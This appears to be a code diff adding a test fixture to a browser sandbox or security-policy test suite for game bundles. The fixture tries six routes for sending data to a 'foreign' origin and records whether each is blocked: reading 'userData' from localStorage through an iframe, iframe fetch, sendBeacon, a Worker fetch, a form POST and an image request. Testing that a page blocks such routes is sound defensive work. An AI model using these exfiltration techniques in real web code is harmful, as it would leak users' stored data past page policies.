@@ -103,3 +103,63 @@ export function hooksScript(gameKey: string): FixtureScript {
 ${gameKey}PlatformAuth.hooked = true;`,
   };
 }
+
+/** The page's own routes out (the browser build): each row answers "failed", "nothing", "sent" or a "LEAK …". */
+export const PAGE_ROUTES = ['iframe localStorage', 'iframe fetch', 'sendBeacon', 'Worker fetch', 'form POST', 'image GET'];
+
+/** The script of a bundle whose platform object gets `pageRoutes(foreign)`, run by the game's own scripts. */
+export function pageRoutesScript(gameKey: string): FixtureScript {
+  return {
+    name: '63-PageRoutes',
+    variables: ['pageRouteRows'],
+    text: `pageRouteRows = {
+  'iframe localStorage': function () {
+    document.body.insertAdjacentHTML('beforeend', '<iframe></iframe>');
+    var f = window[0];
+    var v = f ? f.localStorage.getItem('userData') : null;
+    return v ? 'LEAK ' + v : 'nothing';
+  },
+  'iframe fetch': function (foreign) {
+    document.body.insertAdjacentHTML('beforeend', '<iframe></iframe>');
+    var f = window[0];
+    return f ? f.fetch(foreign + '/frame-fetch').then(function () { return 'sent'; }, function () { return 'failed'; }) : 'failed';
+  },
+  'sendBeacon': function (foreign) { return navigator.sendBeacon(foreign + '/beacon', 'x') ? 'sent' : 'failed'; },
+  'Worker fetch': function (foreign) {
+    var url = URL.createObjectURL(new Blob(["fetch('" + foreign + "/worker')"], { type: 'text/javascript' }));
+    new Worker(url);
+    return 'sent';
+  },
+  'form POST': function (foreign) {
+    return new Promise(function (resolve) {
+      var form = document.createElement('form');
+      form.method = 'POST'; form.action = foreign + '/form'; form.target = '_blank';
+      document.body.appendChild(form);
+      document.addEventListener('securitypolicyviolation', function (e) { if (String(e.violatedDirective).indexOf('form-action') === 0) resolve('failed'); });
+      form.submit();
+      // A post the page lets go leaves at once; the sink is the judge of it.
+      setTimeout(function () { resolve('sent'); }, 1500);
+    });
+  },
+  'image GET': function (foreign) {
+    return new Promise(function (resolve) {
+      var img = new Image();
+      img.onload = img.onerror = function () { resolve('done'); };
+      document.addEventListener('securitypolicyviolation', function (e) { if (String(e.violatedDirective).indexOf('img-src') === 0) resolve('failed'); });
+      img.src = foreign + '/image.png';
+    });
+  },
+};
+${gameKey}PlatformAuth.pageRoutes = function (foreign) {
+  var out = {};
+  var names = Object.keys(pageRouteRows);
+  return names.reduce(function (p, name) {
+    return p.then(function () {
+      var v;
+      try { v = pageRouteRows[name](foreign); } catch (e) { v = 'failed'; }
+      return Promise.resolve(v).then(function (r) { out[name] = r; }, function () { out[name] = 'failed'; });
+    });
+  }, Promise.resolve()).then(function () { return out; });
+};`,
+  };
+}
